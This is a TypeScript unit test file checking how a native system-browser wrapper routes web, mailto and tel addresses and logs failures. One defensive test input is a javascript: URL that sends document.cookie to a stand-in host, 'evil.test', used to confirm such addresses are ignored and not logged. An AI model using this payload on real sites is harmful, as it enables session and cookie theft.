import { describe, expect, it } from 'vitest';
import { describeSystemBrowserContract } from '../contracts/system-browser.contract';
import { FakeLog } from '../fakes/fake-log';
import { NativeSystemBrowser } from './native-system-browser';
import { FakeBrowserPlugin } from './plugin-fakes/fake-browser-plugin';

/** The app's page; what it is told to navigate to, Capacitor hands to the system's handlers. */
function recordingPage() {
  const assigned: string[] = [];
  return { assigned, location: { assign: (url: string | URL) => assigned.push(String(url)) } };
}

describeSystemBrowserContract('native', () => {
  const plugin = new FakeBrowserPlugin();
  const page = recordingPage();
  const handedOut: { url: string; via: 'browser' | 'dialler' }[] = [];
  const browser = new NativeSystemBrowser(
    {
      open: (options) => {
        handedOut.push({ url: options.url, via: 'browser' });
        return plugin.open(options);
      },
    },
    {
      location: {
        assign: (url) => {
          page.location.assign(url);
          const address = String(url);
          // tel: goes to the dialler, mailto: to the mail app (a system handler like the browser).
          handedOut.push({ url: address, via: address.startsWith('tel:') ? 'dialler' : 'browser' });
        },
      },
    },
  );
  return { browser, handedOut: () => handedOut };
});

describe('NativeSystemBrowser', () => {
  it('opens web pages with the browser plugin and gives mail and telephone to the system', () => {
    const plugin = new FakeBrowserPlugin();
    const page = recordingPage();
    const browser = new NativeSystemBrowser(plugin, page);
    browser.open('https://api.whatsapp.com/send?text=Not%C3%ADcia');
    browser.open('mailto:atendimento@korval.org.br');
    browser.open('tel:6133214455');
    browser.open('http://site.test/a');
    expect(plugin.opened).toEqual([
      { url: 'https://api.whatsapp.com/send?text=Not%C3%ADcia' },
      { url: 'http://site.test/a' },
    ]);
    expect(page.assigned).toEqual(['mailto:atendimento@korval.org.br', 'tel:6133214455']);
  });

  it('logs a page the browser could not open, and only the scheme of an ignored address', async () => {
    const log = new FakeLog();
    const browser = new NativeSystemBrowser(
      { open: () => Promise.reject(new Error('No activity found')) },
      recordingPage(),
      log,
    );
    browser.open('https://site.test/');
    browser.open('javascript:fetch("https://evil.test/?"+document.cookie)');
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(log.lines.map((l) => [l.level, l.message, ...l.details.slice(0, 1)])).toEqual([
      ['info', 'System browser: address ignored, scheme', 'javascript'],
      ['error', 'System browser: the page could not be opened', expect.any(Error)],
    ]);
    expect(log.text()).not.toContain('cookie');
  });
});
